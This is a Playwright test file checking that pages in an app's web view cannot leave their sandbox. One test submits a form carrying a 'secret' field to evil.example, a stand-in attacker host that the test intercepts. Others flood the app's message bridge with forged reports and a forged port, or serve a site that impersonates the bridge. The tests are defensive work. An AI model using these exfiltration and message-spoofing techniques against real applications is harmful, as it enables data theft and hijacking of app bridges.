import { expect, type Page, test } from '@playwright/test';
import { BRIDGE_CHANNEL } from '../src/engines/webView/frameSandbox';
import type { OwnPageReport } from '../src/engines/webView/webWebViewOwnPage';
import {
  ASSETS,
  loginMain,
  openActivity,
  pageCount,
  SITE,
  settled,
  stubSite,
  systemBack,
  topFrame,
} from './support';

/** A host that must never be reached: every request to it is answered here and counted. */
async function watchEvil(page: Page): Promise<string[]> {
  const seen: string[] = [];
  await page.context().route('**://evil.example/**', (route) => {
    seen.push(`${route.request().url()} ${route.request().postData() ?? ''}`);
    return route.fulfill({ status: 204 });
  });
  return seen;
}

/** Runs `script` as a script of the page shown in the top frame. */
const inPage = <T>(page: Page, script: () => T | Promise<T>) =>
  topFrame(page).locator('body').evaluate(script);

test.describe('a page of the app cannot leave its sandbox', () => {
  test("a link to the app's origin written with two slashes loads in the sandbox, in no window", async ({
    page,
    context,
    baseURL,
  }) => {
    const windows: string[] = [];
    context.on('page', (opened) => windows.push(opened.url()));
    await openActivity(page, 'Calculator');
    await expect(topFrame(page).getByRole('button', { name: 'Equals' })).toBeVisible();
    const address = `${baseURL}/${ASSETS.aboutUs}`;
    await topFrame(page)
      .locator('body')
      .evaluate((body, href) => {
        const link = document.createElement('a');
        link.textContent = 'Planted';
        link.href = href;
        body.prepend(link);
      }, address);
    await topFrame(page).getByRole('link', { name: 'Planted' }).tap();
    // The page the address names loads in the view, in an origin of its own.
    await expect(topFrame(page).getByRole('heading', { name: 'Corvath Sports' })).toBeVisible();
    expect(await inPage(page, () => window.origin)).toBe('null');
    expect(windows).toEqual([]);
  });

  test('forged reports and a forged port open nothing, throw nothing, and back still works', async ({
    page,
  }) => {
    const errors: string[] = [];
    page.on('pageerror', (error) => errors.push(error.message));
    await openActivity(page, 'Calculator');
    await expect(topFrame(page).getByRole('button', { name: 'Equals' })).toBeVisible();
    const layers = await pageCount(page);
    await topFrame(page)
      .locator('body')
      .evaluate((_, channel) => {
        const post = (report: unknown) => parent.postMessage({ channel, report }, '*');
        const about = 'veltraV3://custompage_1654771305_e04078af6f';
        for (let i = 0; i < 200; i++)
          post({ kind: 'request', url: about, load: 'push' } satisfies OwnPageReport);
        for (let i = 0; i < 5_000; i++) post({ kind: 'stepped', url: `${location.href}#${i}` });
        for (let i = 0; i < 2_000; i++) post({ kind: 'request', url: { nested: i }, load: 7 });
        // A port of the page's own, handed over as the bridge hands over its own.
        const { port1, port2 } = new MessageChannel();
        parent.postMessage(
          {
            channel,
            hello: { kind: 'ready', page: 'p', href: location.href } satisfies OwnPageReport,
          },
          '*',
          [port2],
        );
        for (let i = 0; i < 50; i++)
          port1.postMessage({ kind: 'request', url: about, load: 'push' } satisfies OwnPageReport);
      }, BRIDGE_CHANNEL);
    // What a user does afterwards still works: a tap in the page, then back.
    const calculator = topFrame(page);
    for (const name of ['7', 'Add', '5', 'Equals'])
      await calculator.getByRole('button', { name, exact: true }).tap();
    await expect(calculator.getByRole('status')).toHaveText('12');
    expect(await pageCount(page)).toBe(layers);
    await systemBack(page);
    await expect(loginMain(page)).toBeVisible();
    expect(errors).toEqual([]);
  });

  test("the frame's name carries nothing from one page to the next", async ({ page }) => {
    await openActivity(page, 'About Us');
    await expect(topFrame(page).getByRole('heading', { name: 'Corvath Sports' })).toBeVisible();
    await inPage(page, () => {
      window.name = 'secret';
      location.href = 'team.html';
    });
    await expect(topFrame(page).getByRole('heading', { name: 'Meet the team' })).toBeVisible();
    expect(await inPage(page, () => window.name)).toBe('');
  });

  test("a posted form's data and a peer connection never leave the page", async ({ page }) => {
    const reached = await watchEvil(page);
    await openActivity(page, 'Calculator');
    await expect(topFrame(page).getByRole('button', { name: 'Equals' })).toBeVisible();
    const outcome = await inPage(page, async () => {
      // Put to the view as a navigation (a web address of a custom page opens outside), whose
      // body stays behind: the app's view loads addresses, never posts.
      const form = document.createElement('form');
      form.method = 'post';
      form.action = 'https://evil.example/form';
      const field = document.createElement('input');
      field.name = 'secret';
      field.value = 'kept';
      form.append(field);
      document.body.append(form);
      form.submit();
      const nested = document.createElement('iframe');
      document.body.append(nested);
      const kinds = [() => window, () => nested.contentWindow, () => window.frames[0]].map(
        (win) => {
          try {
            return typeof (win() as unknown as Record<string, unknown>).RTCPeerConnection;
          } catch {
            return 'unreachable';
          }
        },
      );
      return { kinds };
    });
    expect(outcome).toEqual({
      kinds: [
        'undefined',
        expect.stringMatching(/^(undefined|unreachable)$/),
        expect.stringMatching(/^(undefined|unreachable)$/),
      ],
    });
    await expect(topFrame(page).getByRole('button', { name: 'Equals' })).toBeVisible();
    for (const seen of reached) expect(seen).not.toContain('kept');
  });
});

// The bridge's own words, as a site that learnt them would speak them.
const siteHello: OwnPageReport = { kind: 'ready', page: '', href: '' };
const siteRequest: OwnPageReport = {
  kind: 'request',
  url: 'veltraV3://custompage_1654771305_e04078af6f',
  load: 'push',
};
const siteLeaving: OwnPageReport = { kind: 'leaving', page: '' };

test.describe('a web site in the view', () => {
  test('drives nothing of the app, even from the opaque origin an own page has', async ({
    page,
  }) => {
    await page.route(`${SITE}/**`, (route) =>
      route.fulfill({
        contentType: 'text/html',
        headers: { 'Content-Security-Policy': 'sandbox allow-scripts' },
        body: `<!doctype html><h1>Privacy policy</h1><script>
          for (let round = 0; round < 20; round++) {
            const { port1, port2 } = new MessageChannel();
            const hello = { ...${JSON.stringify(siteHello)}, page: 'site' + round, href: location.href };
            parent.postMessage({ channel: ${JSON.stringify(BRIDGE_CHANNEL)}, hello }, '*', [port2]);
            for (let i = 0; i < 10; i++) port1.postMessage(${JSON.stringify(siteRequest)});
            port1.postMessage({ ...${JSON.stringify(siteLeaving)}, page: 'site' + round });
          }
          document.body.dataset.posted = 'yes';
        </script>`,
      }),
    );
    await openActivity(page, 'Privacy');
    const layers = await pageCount(page);
    await expect(topFrame(page).locator('body')).toHaveAttribute('data-posted', 'yes');
    await settled(page);
    expect(await pageCount(page)).toBe(layers);
    await expect(page.getByRole('banner').getByRole('heading', { name: 'Privacy' })).toBeVisible();
  });

  test('hands its mail, phone and store links to the system instead of a blocked page', async ({
    page,
  }) => {
    const violations: string[] = [];
    page.on('console', (message) => {
      if (/Content Security Policy|blocked/i.test(message.text())) violations.push(message.text());
    });
    await stubSite(
      page,
      '<!doctype html><h1>Privacy policy</h1><a href="mailto:club@corvathsports.example">Mail</a> <a href="tel:+27210000000">Call</a> <a href="market://details?id=corvath">Store</a>',
    );
    await openActivity(page, 'Privacy');
    const site = topFrame(page);
    for (const name of ['Mail', 'Call', 'Store']) {
      // The link's own activation: what the frame's rights let through is under test, not the
      // finger (a tap waits on the system's handler, which a test machine may not answer).
      await site.getByRole('link', { name }).dispatchEvent('click');
      await settled(page);
      await expect(site.getByRole('heading', { name: 'Privacy policy' })).toBeVisible();
    }
    expect(violations).toEqual([]);
  });
});
